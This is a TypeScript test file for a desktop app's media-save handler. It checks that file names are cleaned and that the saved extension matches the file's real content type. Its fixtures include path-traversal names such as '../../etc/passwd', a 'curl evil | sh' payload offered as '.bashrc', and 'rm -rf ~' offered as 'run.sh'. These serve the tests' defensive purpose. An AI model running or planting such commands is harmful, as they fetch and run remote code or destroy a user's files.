import { mkdtempSync, readFileSync, readdirSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { createBridgeHandlerRegistry } from '../bridge/handlerRegistry';
import { createIssuedPathRegistry } from './issuedPaths';
import { NO_MEDIA_BYTES, installMediaFileSaveHandler, safeMediaFileName, withMediaExtension } from './mediaFileSave';
import { callerFor, fakeSender, fakeWindow, scriptedDialogs } from '../../test/support/hostHandlerFakes';

let root: string;
beforeEach(() => {
  root = mkdtempSync(join(tmpdir(), 'quarn-media-save-'));
});
afterEach(() => rmSync(root, { recursive: true, force: true }));

function setup(env: Record<string, string> = {}) {
  const registry = createBridgeHandlerRegistry();
  const dialogs = scriptedDialogs();
  const issuedPaths = createIssuedPathRegistry();
  installMediaFileSaveHandler(registry, { platform: dialogs, getIpcWindow: () => fakeWindow(3), issuedPaths, env });
  return { dialogs, issuedPaths, call: callerFor(registry), sender: fakeSender(3) };
}

const JPEG = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 1, 2, 3]);

describe('media file names', () => {
  it.each([
    ['tarrowin-image.png', 'image/jpeg', 'tarrowin-image.jpg'],
    ['../../etc/passwd', 'image/png', 'passwd.png'],
    ['C:\\Users\\me\\cat photo.webp', 'image/webp', 'cat photo.webp'],
    ['', 'image/png', 'tarrowin-media.png'],
    ['.hidden', 'image/gif', 'hidden.gif'],
    ['harbor.tif', 'image/tiff', 'harbor.tif'],
    ['harbor.JPEG', 'image/jpeg', 'harbor.jpeg'],
  ])('suggests %j of type %s as %s', (suggested, mime, expected) => {
    expect(safeMediaFileName(suggested, mime)).toBe(expected);
  });

  it.each([
    ['/x/cat', 'image/jpeg', '/x/cat.jpg'],
    ['/x/cat.JPEG', 'image/jpeg', '/x/cat.JPEG'],
    ['/x/cat.png', 'image/webp', '/x/cat.png.webp'],
  ])('keeps the chosen path %s for %s as %s', (chosen, mime, expected) => {
    expect(withMediaExtension(chosen, mime)).toBe(expected);
  });
});

describe('saving a media file', () => {
  it('writes the bytes where the user chose, with the type extension, and offers the suggested name', async () => {
    const { dialogs, call, sender, issuedPaths } = setup();
    dialogs.saveAnswers.push({ canceled: false, value: join(root, 'storm') });
    await expect(call(sender, 'saveMediaFileAs', JPEG, 'tarrowin-image.jpg', 'image/jpeg')).resolves.toEqual({ canceled: false, path: join(root, 'storm.jpg') });
    expect(new Uint8Array(readFileSync(join(root, 'storm.jpg')))).toEqual(JPEG);
    expect(dialogs.saveCalls[0]!.options).toMatchObject({ defaultPath: 'tarrowin-image.jpg', filters: [{ extensions: ['jpg'] }, { extensions: ['*'] }] });
    expect(issuedPaths.has(3, join(root, 'storm.jpg'))).toBe(true);
  });

  it('writes into the automation folder under the suggested name only, without asking', async () => {
    const { dialogs, call, sender } = setup({ TARROWIN_ENABLE_AUTOMATION_PATHS: '1', TARROWIN_AUTOMATION_MEDIA_SAVE_DIRECTORY: root });
    await expect(call(sender, 'saveMediaFileAs', JPEG, '../outside/evil.jpg', 'image/jpeg')).resolves.toEqual({ canceled: false, path: join(root, 'evil.jpg') });
    expect(dialogs.saveCalls).toHaveLength(0);
    expect(readdirSync(root)).toEqual(['evil.jpg']);
  });

  it('answers canceled when dismissed and refuses a request without bytes', async () => {
    const { call, sender } = setup();
    await expect(call(sender, 'saveMediaFileAs', JPEG, 'a.jpg', 'image/jpeg')).resolves.toEqual({ canceled: true });
    await expect(call(sender, 'saveMediaFileAs', 'not bytes', 'a.jpg', 'image/jpeg')).resolves.toEqual({ error: NO_MEDIA_BYTES });
    expect(readdirSync(root)).toEqual([]);
  });
  it.each([
    ['a script the window calls an unknown type', new Uint8Array(Buffer.from('curl evil | sh\n')), 'application/x-unknown', '.bashrc', '.bashrc.bin'],
    ['a PNG the window calls a shell script', new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0]), 'application/x-sh', '.profile', '.profile.png'],
    ['a JPEG the window calls a PNG', JPEG, 'image/png', 'cat.png', 'cat.png.jpg'],
    ['a layered PSD', new Uint8Array(Buffer.from('8BPS\u0000\u0001')), 'image/vnd.adobe.photoshop', 'Poster', 'Poster.psd'],
    ['a layered XCF the window calls a PNG', new Uint8Array(Buffer.from('gimp xcf v011\u0000')), 'image/png', 'Poster', 'Poster.xcf'],
    ['an SVG the window gives no type', new Uint8Array(Buffer.from('<?xml version="1.0"?>\n<svg xmlns="http://www.w3.org/2000/svg"/>')), undefined, 'logo', 'logo.svg'],
  ])('names %s after the type its bytes show, whatever path the dialog answers', async (_case, bytes, mime, chosen, saved) => {
    const { dialogs, call, sender } = setup();
    dialogs.saveAnswers.push({ canceled: false, value: join(root, chosen) });
    await expect(call(sender, 'saveMediaFileAs', bytes, 'x', mime)).resolves.toEqual({ canceled: false, path: join(root, saved) });
    expect(readdirSync(root)).toEqual([saved]);
  });

  const text = (value: string) => new Uint8Array(Buffer.from(value));
  const ZIP = new Uint8Array([0x50, 0x4b, 0x03, 0x04, 0x14, 0, 0, 0]);
  it.each([
    ['SRT captions', text('1\n00:00:00,500 --> 00:00:02,000\nHi\n'), 'application/x-subrip', 'tarrowin-captions.srt', 'talk', 'talk.srt'],
    ['WebVTT captions with a charset', text('WEBVTT\n\n00:00.500 --> 00:02.000\nHi\n'), 'text/vtt;charset=utf-8', 'tarrowin-captions.vtt', 'talk', 'talk.vtt'],
    ['a comic book, a zip the bytes would call by no name', ZIP, 'application/vnd.comicbook+zip', 'Harbour.cbz', 'Harbour.cbz', 'Harbour.cbz'],
    ['a Word story export', ZIP, 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', 'story.docx', 'story', 'story.docx'],
    ['FCP7 XML', text('<?xml version="1.0"?>\n<xmeml version="4"/>'), 'application/xml', 'Cut.xml', 'Cut.xml', 'Cut.xml'],
    ['an image document of the studio', text('TAVEX'), 'application/octet-stream', 'Poster.tavex', 'Poster.tavex', 'Poster.tavex'],
    ['a settings backup', text('{}'), 'application/octet-stream', 'settings.trbackup', 'keys', 'keys.trbackup'],
    ['a project, written as JSON text', text('{"flow":{}}'), 'application/json', 'harbor-story.quarn', 'harbor-story.quarn', 'harbor-story.quarn'],
    ['a PNG offered under a project name', new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0]), 'application/json', 'a.quarn', 'a.quarn', 'a.quarn.png'],
    ['bytes of no type offered under a script name', text('rm -rf ~'), 'application/octet-stream', 'run.sh', 'run.sh', 'run.sh.bin'],
  ])('saves %s under the extension of its type, offered and chosen', async (_case, bytes, mime, suggested, chosen, saved) => {
    const { dialogs, call, sender } = setup();
    dialogs.saveAnswers.push({ canceled: false, value: join(root, chosen) });
    await expect(call(sender, 'saveMediaFileAs', bytes, suggested, mime)).resolves.toEqual({ canceled: false, path: join(root, saved) });
    expect(dialogs.saveCalls[0]!.options.defaultPath).toBe(suggested.replace(/\.sh$/, '.bin').replace(/^a\.quarn$/, 'a.png'));
    expect(new Uint8Array(readFileSync(join(root, saved)))).toEqual(bytes);
  });
});
